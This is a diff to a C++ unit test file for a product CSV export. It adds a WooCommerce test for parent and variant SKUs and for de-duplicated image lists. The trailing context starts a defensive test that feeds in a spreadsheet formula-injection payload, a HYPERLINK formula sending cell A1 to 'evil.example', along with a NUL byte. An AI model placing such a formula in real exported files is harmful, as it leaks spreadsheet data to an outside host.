@@ -309,6 +309,31 @@ TEST_F(CsvExport, WooCommerceWritesVariableParentsBeforeTheirVariations) {
     EXPECT_EQ(run(woocommerce_csv_layout()).exported_rows, 6u);
 }
 
+TEST_F(CsvExport, WooCommerceNamesAParentByItsGroupCodeAndListsEachImageOnce) {
+    // A feed's product code is often its first variant's: the parent takes the group code,
+    // and the variations keep their own SKUs.
+    const auto trousers = product("Pantolon", "B-2001-S", "B-2001");
+    image(trousers, std::nullopt, "https://img/b1.jpg", 0);
+    image(trousers, std::nullopt, "https://img/b2.jpg", 1);
+    const auto s = variant(trousers, {.sku = "B-2001-S", .option_1_name = "Beden", .option_1_value = "S"});
+    variant(trousers, {.sku = "B-2001-M", .option_1_name = "Beden", .option_1_value = "M"});
+    // The import stored the product's first image for the variant too.
+    image(trousers, s, "https://img/b1.jpg", 0);
+    image(trousers, s, "https://img/s.jpg", 1);
+    image(trousers, std::nullopt, "https://img/b2.jpg", 2);
+
+    const Records rows = records(woocommerce_csv_layout());
+    ASSERT_EQ(rows.size(), 4u);
+    EXPECT_EQ(rows[1][0], "variable");
+    EXPECT_EQ(rows[1][1], "B-2001");
+    EXPECT_EQ(rows[1][8], "https://img/b1.jpg, https://img/b2.jpg");
+    EXPECT_EQ(rows[2][1], "B-2001-S");
+    EXPECT_EQ(rows[2][8], "https://img/b1.jpg, https://img/s.jpg, https://img/b2.jpg");
+    EXPECT_EQ(rows[2][19], "B-2001");
+    EXPECT_EQ(rows[3][1], "B-2001-M");
+    EXPECT_EQ(rows[3][8], "https://img/b1.jpg, https://img/b2.jpg");
+}
+
 TEST_F(CsvExport, NoLayoutWritesAFormulaCellOrANulByte) {
     const std::string formula = "=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")";
     const auto p = product(formula, std::nullopt, std::nullopt, "active", std::string("Açıklama\0gizli", 16),
